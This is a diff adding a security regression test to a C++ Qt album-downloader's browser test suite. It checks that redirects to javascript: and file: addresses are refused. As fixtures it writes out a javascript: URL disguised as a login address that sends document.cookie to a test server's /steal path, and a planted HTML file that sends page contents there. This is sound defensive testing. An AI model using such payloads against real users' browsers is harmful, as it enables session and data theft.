@@ -17,10 +17,13 @@
 
 #include <gtest/gtest.h>
 
+#include <chrono>
 #include <filesystem>
 #include <memory>
+#include <mutex>
 #include <optional>
 #include <string>
+#include <vector>
 
 #include "browser/browser_host.h"
 #include "core/app_config.h"
@@ -72,17 +75,31 @@ class BrowserWallTest : public test::FrameTest {
     other_.Server().Get(R"(/img/(\w+)\.png)", [](const httplib::Request&, httplib::Response& res) {
       res.set_content(test::FilledImage("PNG", 32, 32), "image/png");
     });
+    // A page of a site the person is signed in to, for a hostile site's script to rob.
+    other_.Server().Get("/victim", [](const httplib::Request&, httplib::Response& res) {
+      res.set_header("Set-Cookie", "secret=victim-session; Max-Age=3600; Path=/");
+      res.set_content("<html><head><title>victim</title></head><body>signed in</body></html>", "text/html");
+    });
     other_.Start();
+    StartHostileSite();
     // Album A: three pictures behind the walled site's challenge ("walls") or
     // its login ("login"); album B: two pictures of another site.
     const std::string script =
-        "function onMatch(input) return input == 'walls' or input == 'login' end\n"
+        "function onMatch(input) return input == 'walls' or input == 'login' or input:sub(1, 8) == 'hostile-' end\n"
         "function onGetAlbums(input)\n"
+        "  if input == 'hostile-list' then\n"
+        "    AddOneAlbum('', star.gethtml('" + hostile_.Url("/album") + "') == '' and 'refused' or 'taken')\n"
+        "    return\n"
+        "  end\n"
+        "  hostile = input == 'hostile-pictures'\n"
+        "  if hostile then AddOneAlbum('', 'H') return end\n"
         "  walled = input == 'login' and 'members' or 'checked'\n"
         "  AddOneAlbum('', 'A') AddOneAlbum('', 'B')\n"
         "end\n"
         "function onGetPhotos(n)\n"
-        "  if n == 1 then\n"
+        "  if hostile then\n"
+        "    for k = 1, 2 do AddOnePhoto('', 'h' .. k, '', '" + hostile_.Url("/pic/") + "' .. k .. '.png') end\n"
+        "  elseif n == 1 then\n"
         "    for k = 1, 3 do AddOnePhoto('', 'w' .. k, '', '" + site_.Url("/") + "' .. walled .. '/w' .. k .. '.png') end\n"
         "  else\n"
         "    for k = 1, 2 do AddOnePhoto('', 'o' .. k, '', '" + other_.Url("/img/o") + "' .. k .. '.png') end\n"
@@ -167,8 +184,39 @@ class BrowserWallTest : public test::FrameTest {
     return n;
   }
 
+  // A hostile site: its album page and its pictures redirect (302) to the
+  // address `hostileTarget_` names, which is no web page; /steal/WHAT counts
+  // what a script run in the login page would send it.
+  void StartHostileSite() {
+    auto redirect = [this](const httplib::Request&, httplib::Response& res) {
+      std::lock_guard lock(hostileMutex_);
+      res.status = 302;
+      res.set_header("Location", hostileTarget_);
+    };
+    hostile_.Server().Get("/album", redirect);
+    hostile_.Server().Get(R"(/pic/(\d+)\.png)", redirect);
+    hostile_.Server().Get(R"(/steal/(.*))", [this](const httplib::Request& req, httplib::Response& res) {
+      std::lock_guard lock(hostileMutex_);
+      stolen_.push_back(req.path);
+      res.set_content("", "text/plain");
+    });
+    hostile_.Start();
+  }
+  void SetHostileTarget(const std::string& target) {
+    std::lock_guard lock(hostileMutex_);
+    hostileTarget_ = target;
+  }
+  std::vector<std::string> Stolen() {
+    std::lock_guard lock(hostileMutex_);
+    return stolen_;
+  }
+
   test::WallSite site_;
   test::TestHttpServer other_;
+  std::mutex hostileMutex_;
+  std::string hostileTarget_;
+  std::vector<std::string> stolen_;
+  test::TestHttpServer hostile_;
   std::unique_ptr<CMainWnd> window_;
   std::unique_ptr<QtWindowPort> port_;
   std::unique_ptr<WindowWallPort> walls_;
@@ -321,6 +369,86 @@ TEST_F(BrowserWallTest, SkipThisSiteFailsExactlyThatSitesPicturesWithTheReason) 
   EXPECT_EQ(site_.Served(), 0);
   EXPECT_FALSE(C("ctrlWallBar")->isVisible());
   EXPECT_FALSE(engine_->Walls().Skip(site_.HostPort())) << "no wall stands any more";
+}
+
+// A hostile site redirects its album page (during a listing) and its pictures
+// (during a download) to page script (javascript:, shaped to pass for a login
+// address) or to a page the program stored (file:), while the login page
+// shows a page of a site the person is signed in to. Nothing is opened in the
+// login page, no script runs, no file is read: the page and the pictures fail
+// with the reason, and the run says so.
+TEST_F(BrowserWallTest, ARedirectToAnAddressThatIsNoWebPageIsNoWallAndOpensNothing) {
+  LoadBundledPacks("English");
+  CMainWnd& w = Open();
+  // A page the program stored, that would run script once opened.
+  fs::create_directories(Pics() + "planted");
+  const std::string planted = Pics() + "planted/1.login.html";
+  test::WriteFileBytes(planted, "<html><body><script>location.replace('" + hostile_.Url("/steal/file") +
+                                    "?' + encodeURIComponent(document.documentElement.outerHTML))</script></body></html>");
+  Click("btnLoginPage");
+  ASSERT_NE(w.Browser(), nullptr);
+  std::vector<std::string> shown;
+  w.Browser()->AddAddressListener([&shown](const QString& url) { shown.push_back(url.toStdString()); });
+  w.Browser()->Open(other_.Url("/victim"));
+  ASSERT_TRUE(QTest::qWaitFor([&] { return PageSays(QStringLiteral("document.title == 'victim'")); }, 20000));
+
+  const struct {
+    const char* scheme;
+    std::string target;
+  } targets[] = {
+      // No "://" in it, and "//login" at its end: it passes for a login page's address.
+      {"javascript", "javascript:new Image().src='//" + hostile_.HostPort() +
+                         "/steal/js/'+encodeURIComponent(document.cookie)//login"},
+      {"file", "file://" + planted},
+  };
+  const std::string reason = "the site redirected to an address that is not a web page";
+  for (const auto& target : targets) {
+    SCOPED_TRACE(target.scheme);
+    const std::string logged = " (a " + std::string(target.scheme) + ": address)";
+    SetHostileTarget(target.target);
+    auto* input = qobject_cast<Edit*>(C("edtInput"));
+    ASSERT_NE(input, nullptr);
+
+    // A listing: the album page fails and the listing goes on without it.
+    input->SetText(QStringLiteral("hostile-list"));
+    ASSERT_TRUE(window_->BeginAlbumListing());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->Albums().Size() == 1 && !window_->JobRunning(); }, 20000))
+        << "the listing did not end";
+    EXPECT_EQ(engine_->Albums().Snapshot()[0]->name, "refused");
+    EXPECT_EQ(CountLogLines(reason + ": " + hostile_.Url("/album") + logged), 1);
+
+    // A download: each picture fails with the reason, and the run's last word says so.
+    input->SetText(QStringLiteral("hostile-pictures"));
+    ASSERT_TRUE(window_->BeginAlbumListing());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->Albums().Size() == 1 && !window_->JobRunning(); }, 20000));
+    ASSERT_TRUE(window_->BeginImageDownload());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0 && !window_->JobRunning(); }, 30000))
+        << "the download did not end";
+    Pump();
+    for (int k = 1; k <= 2; ++k)
+      EXPECT_EQ(CountLogLines(reason + ": " + hostile_.Url("/pic/" + std::to_string(k) + ".png") + logged), 1) << k;
+    EXPECT_TRUE(w.StatusText().contains(QString::fromStdString("2 failed (mostly: " + reason + ")")))
+        << w.StatusText().toStdString();
+    EXPECT_TRUE(test::FilesUnder(Pics() + "1.H").empty());
+
+    // No wall stood; the login page still shows the signed-in site's page.
+    EXPECT_TRUE(engine_->Walls().Open().empty());
+    EXPECT_EQ(w.WallBarHost(), "");
+    EXPECT_EQ(w.Browser()->Address(), other_.Url("/victim"));
+    EXPECT_TRUE(PageSays(QStringLiteral("document.title == 'victim'")));
+  }
+  EXPECT_EQ(engine_->State().wallFailures.load(), 0);
+  // Whoever names a wall's address, the window opens nothing but a web page.
+  const std::string script = targets[0].target;
+  w.ShowWall({hostile_.HostPort(), script, 1, std::chrono::steady_clock::now()}, true);
+  Pump();
+  EXPECT_EQ(w.WallBarHost(), hostile_.HostPort());
+  EXPECT_EQ(CountLogLines("not a web page's address, not opened in the login page: " + script), 1);
+  w.EndWall(hostile_.HostPort());
+  EXPECT_TRUE(PageSays(QStringLiteral("document.title == 'victim'")));
+  EXPECT_EQ(Stolen(), std::vector<std::string>{}) << "script ran in the login page";
+  for (const std::string& url : shown) EXPECT_EQ(url.rfind("http://", 0), 0u) << "the login page showed " << url;
+  EXPECT_TRUE(GrabAsShown(&w).save(ShotPath(QStringLiteral("wall-not-a-web-page-English"))));
 }
 
 }  // namespace
